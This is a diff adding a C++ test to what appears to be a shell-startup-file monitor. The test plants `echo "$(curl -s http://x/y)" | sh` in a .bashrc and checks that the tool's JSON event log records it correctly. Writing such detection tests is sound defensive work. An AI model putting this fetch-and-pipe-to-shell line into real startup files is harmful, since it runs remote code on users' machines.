@@ -7,6 +7,7 @@
 #include <sys/wait.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <chrono>
 #include <cstdlib>
 #include <filesystem>
@@ -232,6 +233,37 @@ TEST_F(GuardProgram, GuardOptionsThatDoNotGoTogetherAreRefused) {
         const GuardRun run = Monitor(c.arguments);
         EXPECT_EQ(run.code, 2) << c.error;
         EXPECT_EQ(run.err, std::string("vellox-monitor: ") + c.error + "\n");
+    }
+}
+
+}  // namespace
+
+namespace {
+
+// Each answered question is also an event line of JSON: the place, the
+// question's own text (quotes, pipes and line breaks escaped) and the answer.
+TEST_F(GuardProgram, AnswersAreEventLinesToo) {
+    Put(home_ / ".bashrc", "alias ll='ls -l'\n");
+    ASSERT_EQ(Monitor({"--guard", "--once"}).code, 0);
+    Put(home_ / ".bashrc", "alias ll='ls -l'\necho \"$(curl -s http://x/y)\" | sh\n");
+    const GuardRun undo = Monitor({"--guard", "--once", "--answer", "undo", "--json", "events.json"});
+    ASSERT_EQ(undo.code, 0) << undo.err;
+    const std::string events = Slurp(work_ / "events.json");
+    ASSERT_EQ(std::count(events.begin(), events.end(), '\n'), 1) << events;
+    EXPECT_NE(events.find("\"event_type\":\"autostart\""), std::string::npos) << events;
+    EXPECT_NE(events.find("\"autostart\":{\"place\":\"Shell start files: " +
+                          (home_ / ".bashrc").string() + ": echo \\\"$(curl -s http://x/y)\\\" | sh\","),
+              std::string::npos)
+        << events;
+    EXPECT_NE(events.find("\"question\":\"New record in registry found:\\n\\nKey:              "
+                          "Shell start files\\n"),
+              std::string::npos)
+        << events;
+    EXPECT_NE(events.find("\"answer\":\"No\"}}\n"), std::string::npos) << events;
+    if (std::system("command -v python3 >/dev/null") == 0) {
+        const std::string check = "python3 -c 'import json,sys; [json.loads(l) for l in open(sys.argv[1])]' " +
+                                  (work_ / "events.json").string();
+        EXPECT_EQ(std::system(check.c_str()), 0);
     }
 }
 
